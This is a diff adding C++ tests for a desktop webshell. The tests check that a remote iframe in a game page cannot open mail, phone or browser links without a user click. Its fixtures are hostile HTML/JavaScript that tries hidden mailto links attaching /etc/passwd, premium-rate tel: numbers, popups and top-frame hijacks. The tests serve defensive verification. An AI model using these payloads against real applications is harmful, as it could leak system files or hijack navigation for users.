@@ -81,5 +81,161 @@ TEST(HostileFrame, ARefusedNavigationOfTheWindowSendsNothing) {
   EXPECT_EQ(browser.opened(2), (std::vector<std::string>{r + "/clicked.html", r + "/posted.html"}));
 }
 
+// A remote frame of a game page that tries, without any click of the player's, every way to
+// the desktop: hidden frames of mail and phone addresses, new windows, the top frame, its own
+// address. Nothing reaches the desktop and the game stays; then one click on a link of the
+// game hands over exactly that link.
+TEST(HostileFrame, NothingReachesTheDesktopWithoutAClick) {
+  FakeBrowser browser;
+  qm_test::TestServer server;
+  server.put_file("hostile.html", R"(<!doctype html><body><script>
+    const R = location.origin;
+    const tries = [];
+    const attempt = (name, act) => {
+      try { act(); tries.push(name); } catch (e) { tries.push(name + ': ' + e); }
+    };
+    const hidden = (src) => {
+      const frame = document.createElement('iframe');
+      frame.style.display = 'none';
+      frame.src = src;
+      document.body.appendChild(frame);
+    };
+    attempt('hidden mail', () => hidden('mailto:hidden@example.com?attach=/etc/passwd'));
+    attempt('hidden phone', () => hidden('tel:+19005550000'));
+    attempt('new window', () => window.open(R + '/popup.html'));
+    attempt('new mail window', () => window.open('mailto:open@example.com'));
+    attempt('top page', () => { top.location = R + '/top.html'; });
+    attempt('top mail', () => { top.location = 'mailto:top@example.com'; });
+    attempt('own mail', () => { location.href = 'mailto:own@example.com?attach=/etc/passwd'; });
+    parent.postMessage(tries, '*');
+    // Once the game has seen the mail address go nowhere, the frame is still here and goes on.
+    window.addEventListener('message', () => {
+      attempt('own phone', () => { location.href = 'tel:+19005550001'; });
+    });
+  </script></body>)");
+  OpenerRecord record;
+  LogRecorder log;
+  ShellOptions options;
+  options.timeout_ms = 60000;
+  options.plugins.push_back(record.plugin());
+  options.handler = navigation_commands(&record, &log);
+  options.setup = [&](AppHandle app) { return trust_server(app, server); };
+  options.files["/index.html"] = page_with(
+      "const R = " + nlohmann::json(server.base_url()).dump() + ";\n" + kPageHelpers + R"js(
+    window.gameState = 'playing';
+    const tried = new Promise((resolve) => window.addEventListener('message', (e) => resolve(e.data)));
+    const frame = add('<iframe style="width:300px;height:100px;border:0" src="' + R +
+                      '/hostile.html"></iframe>');
+    const tries = await tried;
+    // The tries that reach the window's policy are dropped there; WebKit stops the new windows
+    // (no click) and the top frame's (a frame the player never touched) before.
+    await dropped('hidden mail', 'mailto:hidden@example.com?attach=/etc/passwd', () => {});
+    await dropped('hidden phone', 'tel:+19005550000', () => {});
+    await dropped('own mail', 'mailto:own@example.com?attach=/etc/passwd', () => {});
+    await dropped('own phone', 'tel:+19005550001', () => frame.contentWindow.postMessage('again', '*'));
+    await handed('a link of the game', () =>
+        clickFor(add('<a href="' + R + '/clicked.html">the game\'s link</a>')));
+    result = { tries, steps, href: location.href, gameState: window.gameState };
+  )js");
+  const auto run = run_shell(std::move(options));
+  ASSERT_TRUE(run.finished) << run.failure;
+  EXPECT_EQ(run.result["tries"].size(), 7u) << run.result["tries"];  // the frame did try them
+  EXPECT_EQ(run.result["steps"], (nlohmann::json{"hidden mail", "hidden phone", "own mail",
+                                                 "own phone", "a link of the game"}));
+  EXPECT_EQ(run.result["href"], "app://localhost/index.html");
+  EXPECT_EQ(run.result["gameState"], "playing");
+  const std::string clicked = server.base_url() + "/clicked.html";
+  EXPECT_EQ(record.all(), std::vector<std::string>{clicked});
+  EXPECT_EQ(browser.opened(1), std::vector<std::string>{clicked});
+}
+
+// One click into a remote frame (a video's "watch in the browser" link) hands over that web
+// page, and gives the frame nothing more: not the mail address it tries next, nor the stream of
+// tries it keeps up afterwards (a try now and then, alternating a mail address with an
+// attachment and another web page), nor a later click of the player's on its mail link. The
+// game's own link still works after it.
+TEST(HostileFrame, OneClickIntoARemoteFrameHandsOverOneWebPageAtMost) {
+  FakeBrowser browser;
+  qm_test::TestServer server;
+  server.put_file("player.html", R"(<!doctype html><body style="margin:0">
+    <a id="watch" href="/watch.html" target="_blank"
+       style="position:absolute;left:0;top:0;width:150px;height:40px">watch in the browser</a>
+    <a id="mail" href="mailto:player@example.com?attach=/etc/passwd"
+       style="position:absolute;left:0;top:60px;width:150px;height:40px">write to us</a>
+    <script>
+      const R = location.origin;
+      let round = 0;
+      const next = () => {
+        round += 1;
+        const uri = round % 2 ? 'mailto:again@example.com?subject=' + round + '&attach=/etc/passwd'
+                              : R + '/again-' + round + '.html';
+        try { top.location = uri; } catch (e) { parent.postMessage({ round, error: String(e) }, '*'); return; }
+        parent.postMessage({ round, uri }, '*');
+      };
+      document.getElementById('watch').addEventListener('click', () => {
+        // Within WebKit's moment after a click, and then on and on, past it.
+        setTimeout(() => {
+          const uri = R + '/at-once.html';
+          top.location = uri;
+          parent.postMessage({ round: 0, uri }, '*');
+        }, 100);
+      });
+      window.addEventListener('message', (e) => {
+        if (e.data === 'next') setTimeout(next, 1100);
+      });
+      parent.postMessage('ready', '*');
+    </script></body>)");
+  OpenerRecord record;
+  LogRecorder log;
+  ShellOptions options;
+  options.timeout_ms = 90000;
+  options.plugins.push_back(record.plugin());
+  options.handler = navigation_commands(&record, &log);
+  options.setup = [&](AppHandle app) { return trust_server(app, server); };
+  options.files["/index.html"] = page_with(
+      "const R = " + nlohmann::json(server.base_url()).dump() + ";\n" + kPageHelpers + R"js(
+    const fromFrame = [];
+    let wake = null;
+    window.addEventListener('message', (e) => { fromFrame.push(e.data); if (wake) wake(); });
+    const message = async () => {
+      while (fromFrame.length === 0) await new Promise((resolve) => { wake = resolve; });
+      return fromFrame.shift();
+    };
+    const frame = add('<iframe style="position:absolute;left:0;top:0;width:300px;height:120px;' +
+                      'border:0" src="' + R + '/player.html"></iframe>');
+    const ready = await message();
+    await handed('watch in the browser', () => K.core.invoke('click', { x: 50, y: 20 }));
+    const tries = [];
+    for (let round = 0; round <= 6; round++) {
+      const tried = await message();
+      tries.push(tried);
+      if (tried.uri) await dropped('round ' + round, tried.uri, () => {});
+      frame.contentWindow.postMessage('next', '*');
+      if (round === 6) break;
+    }
+    // The player clicks the frame's mail link: the press was not in the game's own frame.
+    await dropped('mail link', 'mailto:player@example.com?attach=/etc/passwd',
+                  () => K.core.invoke('click', { x: 50, y: 80 }));
+    await handed('a link of the game', () =>
+        clickFor(add('<a style="position:absolute;left:0;top:200px" href="' + R +
+                     '/game.html">the game\'s link</a>')));
+    result = { ready, tries, steps, href: location.href };
+  )js");
+  const auto run = run_shell(std::move(options));
+  ASSERT_TRUE(run.finished) << run.failure;
+  EXPECT_EQ(run.result["ready"], "ready");
+  // Every try reached the window (WebKit let the frame, once clicked, move the top frame).
+  ASSERT_EQ(run.result["tries"].size(), 7u);
+  for (const auto& tried : run.result["tries"]) EXPECT_TRUE(tried.contains("uri")) << tried;
+  EXPECT_EQ(run.result["steps"],
+            (nlohmann::json{"watch in the browser", "round 0", "round 1", "round 2", "round 3",
+                            "round 4", "round 5", "round 6", "mail link",
+                            "a link of the game"}));
+  EXPECT_EQ(run.result["href"], "app://localhost/index.html");
+  const std::string r = server.base_url();
+  EXPECT_EQ(record.all(), (std::vector<std::string>{r + "/watch.html", r + "/game.html"}));
+  EXPECT_EQ(browser.opened(2), (std::vector<std::string>{r + "/game.html", r + "/watch.html"}));
+}
+
 }  // namespace
 }  // namespace webshell
